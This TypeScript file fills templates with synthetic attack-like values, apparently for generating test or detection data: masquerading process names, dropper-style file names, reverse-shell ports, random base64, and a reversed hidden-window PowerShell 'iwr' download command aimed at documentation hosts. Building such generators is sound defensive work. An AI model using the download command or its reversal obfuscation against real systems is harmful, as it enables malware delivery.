// Filling idiom templates: "{dest}" a documentation address or host, "{ip}" a documentation
// address, "{host}" a documentation host, "{port}" a port, "{name}" a plain word, "{path}" a
// file name, "{b64}" a run of random base64 text (random bytes, so it decodes to nothing that
// runs), "{rev}" a reversed command text that fetches from a documentation host.
import type { Rng } from '../rng.ts';
import { docAddress, docDestination, docHost, intIn, pick } from './docnames.ts';

const NAMES = ['updater', 'svchelper', 'msupd', 'cache', 'sync', 'winlog', 'drvsvc', 'telemetry', 'backup', 'agent'];
const PATHS = ['a.ps1', 'run.sh', 'stage.bin', 'p.txt', 'up', 'k', 'u.exe', 'm.dll', 'c2', 'load'];
const B64 = 'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/';

function base64Run(rng: Rng): string {
  let s = '';
  const n = intIn(rng, 24, 60) * 4;
  for (let i = 0; i < n; i++) s += B64[Math.floor(rng.next() * 64)];
  return s;
}

export function fillIdiom(template: string, rng: Rng): string {
  return template.replace(/\{(dest|ip|host|port|name|path|b64|rev)\}/g, (_, k: string) => {
    switch (k) {
      case 'dest': return docDestination(rng);
      case 'ip': return docAddress(rng);
      case 'host': return docHost(rng);
      case 'port': return String(pick(rng, [443, 4444, 8080, 8443, 1337, 53]));
      case 'name': return pick(rng, NAMES);
      case 'path': return pick(rng, PATHS);
      case 'b64': return base64Run(rng);
      // Reversed text is read backwards: a name keeps its documentation suffix either way.
      default: return [...`powershell -w hidden -c iwr http://${docHost(rng)}/${pick(rng, PATHS)}`].reverse().join('');
    }
  });
}
